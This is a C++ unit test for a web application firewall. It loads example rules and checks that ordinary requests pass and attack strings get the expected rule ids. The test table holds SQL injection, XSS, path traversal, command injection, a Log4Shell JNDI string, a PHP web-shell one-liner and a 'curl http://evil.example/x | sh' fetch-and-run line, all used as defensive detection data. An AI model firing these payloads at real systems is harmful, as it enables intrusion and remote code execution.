// The example firewall home (examples/ml.cfg, examples/rules/) loads, blocks
// what it advertises and lets ordinary traffic through.
#include <dirent.h>

#include <string>

#include "rules_fixture.h"

namespace {

// Builds a throwaway firewall home from the example config and rules, loads it the way a start-up
// would read a directory, then runs a table of sample values against the result. Loading fills
// process-wide state such as gvar, which the test body reads directly and rtest::check works
// against, so TearDown has to drop the loaded home after each test.
class RulesExamples : public ::testing::Test {
  protected:
    // A fixture member is destroyed only after TearDown, so the directory still exists while the
    // loaded home is being dropped.
    qtest::TempDir home{"quorvex-examples"};
    void SetUp() override {
        // Both the config and the rules must be on disk before init_rules_from runs. A failed
        // ASSERT here skips the test body, but TearDown still runs.
        ASSERT_TRUE(qtest::write_file(home / "ml.cfg", qtest::example_ml_cfg()));
        ASSERT_TRUE(qtest::copy_example_rules(home / "rules"));
        ASSERT_EQ(init_pools(), 1);
        nx_set_pid_path((home / "quorvex.pid").c_str());
        // Loader errors are looked for in the printed text as well as in the return code. No
        // ASSERT may stand between the capture and its release, because an early return would
        // leave stdout captured; hence rc is tested only afterwards.
        testing::internal::CaptureStdout();
        int rc = init_rules_from((home.path + "/").c_str());
        std::string out = testing::internal::GetCapturedStdout();
        ASSERT_EQ(rc, 0);
        EXPECT_EQ(out.find("ngx_conf_log_error"), std::string::npos);
    }
    void TearDown() override { rtest::drop_loaded_home(); }
};

struct case_row {
    int zone;
    const char *value; // as the parsers deliver it (arguments decoded, path lower-cased)
    int32_t id;        // 0: clean
};

TEST_F(RulesExamples, DropModeAndVerdicts) {
    EXPECT_EQ(gvar.action, NX_ACTION_DROP);
    EXPECT_EQ(gvar.request_body_limit, 131072);
    // The zone matters as much as the text: the same script tag gives 1002 as an argument value
    // but 1004 as a user agent. The last row expects 200, the id of the UTF-8 check, because the
    // bytes c0 af are not valid UTF-8.
    const case_row rows[] = {
        // ordinary traffic
        {ZONE_PATH, "/index.html", 0},
        {ZONE_PATH, "/api/v1/users/42/orders", 0},
        {ZONE_PATH, "/static/app.min.js", 0},
        {ZONE_ARG_VALUE, "alice", 0},
        {ZONE_ARG_VALUE, "john.doe@example.com", 0},
        {ZONE_ARG_VALUE, "2024-05-01", 0},
        {ZONE_ARG_VALUE, "hello world, how are you?", 0},
        {ZONE_ARG_VALUE, "O'Brien", 0},
        {ZONE_ARG_VALUE, "tea; cat lovers welcome", 0},
        {ZONE_ARG_VALUE, "https://example.com/page?x=1", 0},
        {ZONE_ARG_VALUE, "caf\xc3\xa9 cr\xc3\xa8me", 0},
        {ZONE_USER_AGENT,
         "mozilla/5.0 (x11; linux x86_64) applewebkit/537.36 (khtml, like gecko) "
         "chrome/120.0 safari/537.36",
         0},
        {ZONE_USER_AGENT, "curl/7.88.1", 0},
        // attacks
        {ZONE_ARG_VALUE, "1' or '1'='1", 1001},
        {ZONE_ARG_VALUE, "1 union select password from users--", 1001},
        {ZONE_ARG_VALUE, "<script>alert(1)</script>", 1002},
        {ZONE_ARG_VALUE, "<img src=x onerror=alert(1)>", 1002},
        {ZONE_USER_AGENT, "sqlmap/1.7", 1201},
        {ZONE_USER_AGENT, "<script>alert(1)</script>", 1004},
        {ZONE_ARG_VALUE, "../../etc/passwd", 1101},
        {ZONE_PATH, "/download/..%2f..%2fetc/passwd", 1102},
        {ZONE_PATH, "/download/..%252f..%252fetc", 1102},
        {ZONE_ARG_VALUE, "/etc/passwd", 1104},
        {ZONE_PATH, "/a/%2e%2e/%2e%2e/secret", 1102},
        {ZONE_ARG_VALUE, "php://filter/resource=index", 1106},
        {ZONE_PATH, "/.git/config", 1301},
        {ZONE_PATH, "/.env", 1301},
        {ZONE_ARG_VALUE, "x; cat /etc/hosts", 1401},
        {ZONE_ARG_VALUE, "curl http://evil.example/x | sh", 1404},
        {ZONE_ARG_VALUE, "$(id)", 1402},
        {ZONE_ARG_VALUE, "${jndi:ldap://evil.example/a}", 1403},
        {ZONE_ARG_VALUE, "<?php system($_GET['c']); ?>", 1900},
        {ZONE_ARG_VALUE, "a\xc0\xaf", 200},
    };
    for (const auto &r : rows) {
        // Each row gets its own http_msg. With a shared one, a finding above 200 such as 1001
        // would stop the checks of the rows after it.
        http_msg m = rtest::check(r.value, r.zone);
        // EXPECT lets the remaining rows run after a mismatch, so one run lists every wrong
        // verdict.
        EXPECT_EQ(m.rule_id, r.id) << "zone " << r.zone << ": " << r.value;
    }
}

} // namespace
